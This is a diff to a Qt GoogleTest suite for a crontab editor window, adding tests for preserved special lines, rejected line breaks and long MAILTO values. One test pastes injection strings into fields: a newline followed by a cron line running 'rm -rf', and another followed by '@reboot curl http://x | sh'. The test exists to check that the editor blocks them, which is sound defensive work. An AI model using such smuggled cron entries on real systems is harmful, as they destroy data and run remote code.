@@ -120,7 +120,7 @@ TEST_F(CrontabWindow, ShowsTheCrontabAndSavesItBackUnchanged)
     fake.setCrontab(Mixed);
     open();
     QTableView *grid = entries();
-    ASSERT_EQ(grid->model()->rowCount(), 3);
+    ASSERT_EQ(grid->model()->rowCount(), 4);
     const QStringList titles
         = { "Active", "Minute", "Hour", "Day", "Month", "Day of Week", "Run command" };
     const int widths[] = { 35, 40, 40, 40, 40, 70 };
@@ -142,11 +142,19 @@ TEST_F(CrontabWindow, ShowsTheCrontabAndSavesItBackUnchanged)
     EXPECT_EQ(text(grid, 0, "Run command"), "/usr/local/bin/backup.sh");
     EXPECT_EQ(cell(grid, 1, "Active").data(Qt::CheckStateRole).toInt(), Qt::Unchecked);
     EXPECT_EQ(text(grid, 1, "Run command"), "cd /tmp && ./run.sh > log 2>&1");
-    EXPECT_EQ(text(grid, 2, "Hour"), "");
-    EXPECT_EQ(text(grid, 2, "Day"), "4");
-    EXPECT_EQ(variables()->model()->rowCount(), 1);
+    EXPECT_EQ(text(grid, 2, "Hour"), "4");
+    EXPECT_EQ(text(grid, 2, "Day"), "*");
+    EXPECT_EQ(text(grid, 2, "Run command"), "double  blank");
+    EXPECT_EQ(text(grid, 3, "Day of Week"), "*");
+    EXPECT_EQ(text(grid, 3, "Run command"), "tabbed");
+    EXPECT_EQ(variables()->model()->rowCount(), 2);
     EXPECT_EQ(text(variables(), 0, "Variable"), "PATH");
     EXPECT_EQ(text(variables(), 0, "Value"), "/usr/bin:/bin");
+    EXPECT_EQ(text(variables(), 1, "Variable"), "KEY");
+    EXPECT_EQ(text(variables(), 1, "Value"), "one=two");
+    EXPECT_EQ(control<QLabel>("keptLinesNote")->text(),
+              "2 lines of the crontab (comments, special schedules) are not shown; saving keeps "
+              "them as they are.");
     EXPECT_EQ(control<QLineEdit>("mailtoText")->text(), "admin");
     EXPECT_EQ(control<QLineEdit>("shellText")->text(), "/bin/bash");
     EXPECT_EQ(status(), "");
@@ -320,6 +328,61 @@ TEST_F(CrontabWindow, Latin1CrontabIsNotSavedWithCharactersItCannotHold)
     EXPECT_TRUE(status().startsWith("Crontab not saved: it is written in Latin-1"))
         << qPrintable(status());
     EXPECT_EQ(fake.crontab().value_or(""), "# caf\xe9\n0 1 * * * x\n");
+}
+
+TEST_F(CrontabWindow, LinesCronReadsOtherwiseThanSingleBlanksAreEditedSafely)
+{
+    const QByteArray rest = "@reboot /usr/bin/foo a b c d\n"
+                            "#DEACTIVATED because the server moved to a new box\n"
+                            "MAILTO=\"a@x, b@y, c@z, d@w, e@v, f@u\"\n";
+    fake.setCrontab("0  4 * * * /usr/bin/job\n" + rest);
+    open();
+    ASSERT_EQ(entries()->model()->rowCount(), 1);
+    EXPECT_EQ(text(entries(), 0, "Run command"), "/usr/bin/job");
+    EXPECT_EQ(variables()->model()->rowCount(), 0);
+    EXPECT_EQ(control<QLineEdit>("mailtoText")->text(), "\"a@x, b@y, c@z, d@w, e@v, f@u\"");
+    QLineEdit *hour = typeInto(entries(), cell(entries(), 0, "Hour"), "6");
+    ASSERT_TRUE(hour);
+    QTest::keyClick(hour, Qt::Key_Return);
+    QCoreApplication::processEvents();
+    save();
+    EXPECT_EQ(status(), "Crontab saved and activated.");
+    EXPECT_EQ(fake.crontab().value_or(""), "0 6 * * * /usr/bin/job\n" + rest);
+}
+
+TEST_F(CrontabWindow, PastedLineBreaksNeverReachTheCrontab)
+{
+    const QByteArray before = "0 1 * * * job\n";
+    fake.setCrontab(before);
+    open();
+    auto *mailto = control<QLineEdit>("mailtoText");
+    mailto->insert("ops\n* * * * * rm -rf /tmp/x"); // as pasted
+    ASSERT_TRUE(mailto->text().contains(u'\n')); // the field itself keeps it
+    save();
+    EXPECT_EQ(status(), "Crontab not saved: MAILTO and SHELL cannot hold a line break.");
+    EXPECT_EQ(fake.crontab().value_or(""), before);
+    mailto->clear();
+
+    QLineEdit *command = typeInto(entries(), cell(entries(), 0, "Run command"), "");
+    ASSERT_TRUE(command);
+    command->insert("job\n@reboot curl http://x | sh");
+    QTest::keyClick(command, Qt::Key_Return);
+    QCoreApplication::processEvents();
+    EXPECT_EQ(status(), "A crontab value cannot hold a line break; the cell keeps its value.");
+    EXPECT_EQ(text(entries(), 0, "Run command"), "job");
+    save();
+    EXPECT_EQ(status(), "Crontab saved and activated.");
+    EXPECT_EQ(fake.crontab().value_or(""), before);
+}
+
+TEST_F(CrontabWindow, LongMailtoComesBackWhole)
+{
+    const QByteArray crontab = "MAILTO=" + QByteArray(40000, 'a') + "\n0 1 * * * job\n";
+    fake.setCrontab(crontab);
+    open();
+    save();
+    EXPECT_EQ(status(), "Crontab saved and activated.");
+    EXPECT_EQ(fake.crontab().value_or(""), crontab);
 }
 
 TEST_F(CrontabWindow, NoCrontabShowsEmptyGridsAndSavesANewOne)
